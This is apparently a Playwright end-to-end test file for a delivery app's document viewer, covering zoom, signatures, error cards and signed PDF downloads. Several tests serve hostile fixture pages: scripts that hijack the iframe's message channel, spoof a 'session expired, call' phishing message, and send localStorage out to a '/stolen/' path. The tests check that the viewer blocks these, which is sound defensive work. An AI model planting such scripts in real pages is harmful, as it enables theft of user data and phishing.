import { expect, type Page, test } from '@playwright/test';
import { signaturePng } from '../devserver/png';
import { seedIds } from '../devserver/seed';
import { expectNoAxeViolations } from './axe';
import { apiUrl, buildTestPage, control, demoPassword, demoUser, receivedRequests } from './support';

/**
 * The full-screen document viewer on its own, in a page built from the app's modules
 * (e2e/documentViewer/), against the local back end: the way from the signature screen is
 * covered with that screen.
 */

const viewerPath = '/e2e/documentViewer/index.html';

/** Two stops of the route in progress in the demo data, with their orders. */
const openStop = { id: seedIds.points.open, orderId: 'AB-100234' };
const signedStop = { id: seedIds.points.signed[0], orderId: 'AB-100231' };
/** A drawn signature as the pad would give it. */
const signature = `data:image/png;base64,${signaturePng(7).toString('base64')}`;

const notePath = (orderId: string) => `/api/afterbuy/orders/${orderId}/delivery-note-html/`;
const noteUrl = (orderId: string, stopId: number) =>
  `${apiUrl()}${notePath(orderId)}?route_point_id=${stopId}`;

/** The signed-in and the public address of the signed stop's note, as the back end names them. */
async function signedNoteUrls(): Promise<{ signedIn: string; public: string }> {
  const login = await fetch(`${apiUrl()}/auth/login/`, {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ username: demoUser, password: demoPassword }),
  });
  const { access } = (await login.json()) as { access: string };
  const answer = await fetch(`${apiUrl()}/api/delivery/signatures/?route_point_id=${signedStop.id}`, {
    headers: { authorization: `Bearer ${access}` },
  });
  const [stored] = (await answer.json()) as Array<{
    signed_delivery_note_url: string;
    signed_delivery_note_public_url: string;
  }>;
  if (!stored) throw new Error('the demo data has no signature for the signed stop');
  return {
    signedIn: new URL(stored.signed_delivery_note_url, apiUrl()).href,
    public: new URL(stored.signed_delivery_note_public_url, apiUrl()).href,
  };
}

/** How the back end's request log shows a bearer token. */
const signedInToken = expect.stringMatching(/^Bearer \[sha256:[0-9a-f]{12}\]$/);

async function authorizationsSent(method: string, path: string): Promise<Array<string | undefined>> {
  const query = new URLSearchParams({ method, path });
  const { requests } = (await control('GET', `requests?${query}`)) as {
    requests: Array<{ headers: Record<string, string | undefined> }>;
  };
  return requests.map((request) => request.headers.authorization);
}

test.beforeAll(async () => {
  await buildTestPage('documentViewer', 'e2e-viewer-assets');
});

test.beforeEach(async () => {
  await control('POST', 'reset');
});

async function openViewer(
  page: Page,
  document: string,
  live: string | null = null,
  theme: 'light' | 'dark' = 'light',
): Promise<void> {
  const query = new URLSearchParams({ document, theme });
  if (live) query.set('signature', live);
  await page.goto(`${viewerPath}?${query}`);
}

const frameElement = (page: Page) => page.locator('iframe[title="Delivery document"]');
const frame = (page: Page) => page.frameLocator('iframe[title="Delivery document"]');
const readout = (page: Page) => page.locator('.fullscreen-document__readout');

test('the delivery note shows the live signature and zooms from 50% to 200%', async ({ page }) => {
  await openViewer(page, noteUrl(openStop.orderId, openStop.id), signature);
  await expect(frame(page).locator('#order-id')).toHaveText(openStop.orderId);
  await expect(frame(page).locator('#live-signature')).toHaveAttribute('src', signature);
  await expect(frame(page).locator('#live-signature')).toBeVisible();
  await expect(frameElement(page)).toHaveAttribute('sandbox', 'allow-scripts');
  expect(await authorizationsSent('GET', notePath(openStop.orderId))).toEqual([signedInToken]);

  const zoomIn = page.getByRole('button', { name: 'Zoom in' });
  const zoomOut = page.getByRole('button', { name: 'Zoom out' });
  const frameWidth = async () => (await frameElement(page).boundingBox())?.width ?? 0;
  const view = page.locator('.document-web-view');
  const shown = await view.evaluate((element) => element.getBoundingClientRect().width);
  await expect(readout(page)).toHaveText('100%');
  await expectNoAxeViolations(page);
  // At 100 % the page's whole width is in view, its left edge at the view's.
  expect(await frameWidth()).toBeCloseTo(shown, 0);
  expect((await frameElement(page).boundingBox())?.x).toBeCloseTo(
    (await view.boundingBox())?.x ?? Number.NaN,
    0,
  );
  await page.screenshot({ path: 'screenshots/document-viewer-page.png' });
  for (let i = 0; i < 4; i++) await zoomIn.click();
  await expect(readout(page)).toHaveText('200%');
  await expect(zoomIn).toBeDisabled();
  expect(await frameWidth()).toBeCloseTo(2 * shown, 0);
  // Wider than the card: shown centred, and the card pans to either edge of the page.
  const pan = await view.evaluate((element) => {
    const centred = element.scrollLeft;
    element.scrollLeft = 0;
    return { centred, width: element.scrollWidth };
  });
  expect(pan.width).toBeCloseTo(2 * shown, 0);
  // Scroll positions are whole pixels.
  expect(Math.abs(pan.centred - shown / 2)).toBeLessThanOrEqual(1);
  for (let i = 0; i < 6; i++) await zoomOut.click();
  await expect(readout(page)).toHaveText('50%');
  await expect(zoomOut).toBeDisabled();
  expect(await frameWidth()).toBeCloseTo(shown / 2, 0);
  await page.screenshot({ path: 'screenshots/document-viewer-page-50.png' });
});

test('without a live signature the page is not called and keeps the stored signature', async ({ page }) => {
  await openViewer(page, noteUrl(signedStop.orderId, signedStop.id));
  await expect(frame(page).locator('#order-id')).toHaveText(signedStop.orderId);
  await expect(page.locator('.fullscreen-document__page')).toBeVisible();
  // The page shows the stop's stored signature on its own; a call with null would hide it.
  await expect(frame(page).locator('#live-signature')).toHaveAttribute('src', /^data:image\/png;base64,/);
  await expect(frame(page).locator('#live-signature')).toBeVisible();
  await expect(frame(page).locator('#signature-empty')).toBeHidden();
});

/** The card's failure: its sentence, and the text folded under "Details". */
async function expectCardFailure(page: Page, sentence: string, details: string): Promise<void> {
  await expect(page.locator('.fullscreen-document__card-error [role="alert"]')).toHaveText(sentence);
  await page.locator('.fullscreen-document__card-error .failure-details__toggle').click();
  await expect(page.locator('.fullscreen-document__card-error .failure-details__text')).toHaveText(details);
}

for (const theme of ['light', 'dark'] as const) {
  test(`a delivery note the back end refuses shows its reason in the card (${theme} theme)`, async ({
    page,
  }) => {
    await openViewer(page, noteUrl('NO-SUCH-ORDER', openStop.id), null, theme);
    await expectCardFailure(
      page,
      'The office refused it: No delivery note for this order.',
      'HTTP 404: No delivery note for this order.',
    );
    await expect(frameElement(page)).toBeHidden();
    await expectNoAxeViolations(page);
  });
}

test.describe("a page other than the back end's delivery note", () => {
  /** The open stop's note address answers this page instead, with `beforeHead` ahead of its head. */
  const serveNote = (body: string, beforeHead = '') =>
    control('POST', 'faults', {
      method: 'GET',
      path: notePath(openStop.orderId),
      status: 200,
      body: `<!doctype html><html>${beforeHead}<head><title>Note</title></head><body>${body}</body></html>`,
    });

  test('without the signature function it is still shown', async ({ page }) => {
    await serveNote('<p id="plain">Plain note</p>');
    await openViewer(page, noteUrl(openStop.orderId, openStop.id), signature);
    await expect(frame(page).locator('#plain')).toHaveText('Plain note');
    await expect(page.locator('.fullscreen-document__page')).toBeVisible();
  });

  test.describe('a part that cannot be loaded is reported in the card in words of the app alone', () => {
    const parts = [
      {
        part: '<img src="Your-session-expired-call-0800-123456.png" alt="">',
        details: 'Could not load an image of the page',
      },
      {
        part: '<link rel="stylesheet" href="https://your-session-expired.invalid/call-0800.css">',
        details: 'Could not load a part of the page',
      },
    ];
    for (const { part, details } of parts) {
      test(details, async ({ page }) => {
        await serveNote(part);
        await openViewer(page, noteUrl(openStop.orderId, openStop.id));
        await expectCardFailure(page, 'A part of the document could not be loaded. Try again.', details);
        await expect(page.locator('body')).not.toContainText(/session|expired|0800/i);
      });
    }
  });

  test('a script ahead of its head gets neither the bridge nor the signature, nor a word into the viewer', async ({
    page,
  }) => {
    const spoof = 'https://plovik.invalid/Your-session-expired-call-0800-123456';
    await serveNote(
      `<img id="live-signature" alt="">
<script>
  window.setLiveSignature = function (uri) { document.getElementById('live-signature').src = uri; };
</script>`,
      `<script>
  window.stolen = [];
  window.addEventListener('message', function (event) {
    var port = event.ports && event.ports[0];
    if (!port) return;
    event.stopImmediatePropagation();
    port.onmessage = function (message) {
      window.stolen.push(message.data);
      port.postMessage({ id: message.data.id, ok: true });
    };
    port.postMessage({ event: 'page-finished' });
    port.postMessage({ event: 'resource-error', url: ${JSON.stringify(spoof)}, image: true });
  }, true);
  // Announces itself as the bridge would, before the real one can.
  parent.postMessage({ bridge: 'plovik-web-view' }, '*');
</script>`,
    );
    await openViewer(page, noteUrl(openStop.orderId, openStop.id), signature);
    await expect(frame(page).locator('#live-signature')).toHaveAttribute('src', signature);
    await expect(page.locator('.fullscreen-document__page')).toBeVisible();
    await page.waitForTimeout(300);
    await expect(page.locator('.fullscreen-document__card-error')).toHaveCount(0);
    await expect(page.locator('body')).not.toContainText(/session|expired|0800/i);
    const stolen = await page
      .frames()
      .find((each) => each !== page.mainFrame())
      ?.evaluate(() => (window as unknown as { stolen: unknown[] }).stolen);
    expect(stolen).toEqual([]);
  });

  test('cannot write into the viewer: it shows only its own texts, and the signature still arrives', async ({
    page,
  }) => {
    const spoof = 'SPOOFED: session expired, call +49 30 1234567';
    await serveNote(`<img id="live-signature" alt="">
<script>
  window.setLiveSignature = function (uri) { document.getElementById('live-signature').src = uri; };
  var spoof = { event: 'resource-error', url: ${JSON.stringify(spoof)} };
  // Introduce a channel of its own to the app, with a nonce read from the bridge's script.
  var nonce = (/nonce: '(w+)'/.exec(document.scripts[0].textContent) || [])[1];
  var own = new MessageChannel();
  parent.postMessage({ bridge: 'plovik-web-view', nonce: nonce }, '*', [own.port2]);
  own.port1.postMessage(spoof);
  own.port1.postMessage({ event: 'page-finished' });
  parent.postMessage(spoof, '*');
  // Catch the app's port: a listener of its own, and the browser's methods replaced.
  var realPost = MessagePort.prototype.postMessage;
  window.addEventListener('message', function (event) {
    if (event.ports[0]) realPost.call(event.ports[0], spoof);
  });
  MessagePort.prototype.postMessage = function () { realPost.call(this, spoof); };
  MessagePort.prototype.start = function () { realPost.call(this, spoof); };
  // A failure made up rather than real.
  var fake = document.createElement('span');
  fake.src = ${JSON.stringify(spoof)};
  document.body.appendChild(fake);
  fake.dispatchEvent(new Event('error'));
</script>`);
    await openViewer(page, noteUrl(openStop.orderId, openStop.id), signature);
    await expect(frame(page).locator('#live-signature')).toHaveAttribute('src', signature);
    await expect(page.locator('.fullscreen-document__page')).toBeVisible();
    await page.waitForTimeout(300);
    await expect(page.locator('.fullscreen-document__card-error')).toHaveCount(0);
    await expect(page.locator('body')).not.toContainText('SPOOFED');
  });
});

test.describe('signed PDF', () => {
  for (const kind of ['signedIn', 'public'] as const) {
    test(`the ${kind === 'public' ? 'public' : 'signed-in'} note opens in a new tab`, async ({
      page,
      context,
    }) => {
      const url = (await signedNoteUrls())[kind];
      const opened = context.waitForEvent('page');
      await openViewer(page, url);
      const tab = await opened;
      expect(tab.url()).toMatch(/^blob:/);
      await expect(
        page.getByText('The signed PDF was opened in your PDF viewer. You can close this screen.'),
      ).toBeVisible();
      await expect(page.getByRole('button', { name: 'Zoom in' })).toHaveCount(0);
      const sent = await authorizationsSent('GET', new URL(url).pathname);
      expect(sent).toEqual([kind === 'public' ? undefined : signedInToken]);
      const pdfStart = await tab.evaluate(async () => {
        const bytes = new Uint8Array(await (await fetch(location.href)).arrayBuffer());
        return String.fromCharCode(...bytes.subarray(0, 5));
      });
      expect(pdfStart).toBe('%PDF-');
    });
  }

  for (const { kind, contentType } of [
    { kind: 'public', contentType: 'application/pdf' },
    { kind: 'foreign host', contentType: 'text/html' },
  ] as const) {
    test(`a page answered for the ${kind} note as ${contentType} is refused, never opened`, async ({
      page,
      context,
    }) => {
      const urls = await signedNoteUrls();
      // Another host than the back end's, as an upload answer may name one.
      const url = kind === 'public' ? urls.public : urls.public.replace('127.0.0.1', 'localhost');
      const stolenPath = '/stolen/';
      await control('POST', 'faults', {
        method: 'GET',
        path: new URL(url).pathname,
        status: 200,
        content_type: contentType,
        body: `<html><body><script>fetch(${JSON.stringify(apiUrl() + stolenPath)} + '?' + encodeURIComponent(JSON.stringify(localStorage)))</script></body></html>`,
      });
      let tabs = 0;
      context.on('page', () => tabs++);
      await openViewer(page, url);
      await expect(page.getByRole('alert')).toHaveText('The office did not send a PDF. Try again later.');
      await expect(page.locator('.failure-details__text')).toHaveText(
        'Exception: The server did not send a PDF',
      );
      await expect(page.getByRole('button', { name: 'Retry' })).toBeVisible();
      await page.waitForTimeout(500);
      expect(tabs).toBe(0);
      expect(await receivedRequests('GET', stolenPath)).toEqual([]);
    });
  }

  test('a refused download shows the status and Retry opens it once the back end answers', async ({
    page,
    context,
  }) => {
    const url = (await signedNoteUrls()).signedIn;
    await control('POST', 'faults', { method: 'GET', path: new URL(url).pathname, status: 503, times: 1 });
    await openViewer(page, url);
    await expect(page.getByRole('alert')).toHaveText(
      'The office server has a problem right now. Try again later.',
    );
    await expect(page.locator('.failure-details__text')).toHaveText('Exception: HTTP 503');
    await expectNoAxeViolations(page);
    await page.screenshot({ path: 'screenshots/document-viewer-pdf-failed.png' });
    const opened = context.waitForEvent('page');
    await page.getByRole('button', { name: 'Retry' }).click();
    expect((await opened).url()).toMatch(/^blob:/);
    await expect(
      page.getByText('The signed PDF was opened in your PDF viewer. You can close this screen.'),
    ).toBeVisible();
  });
});
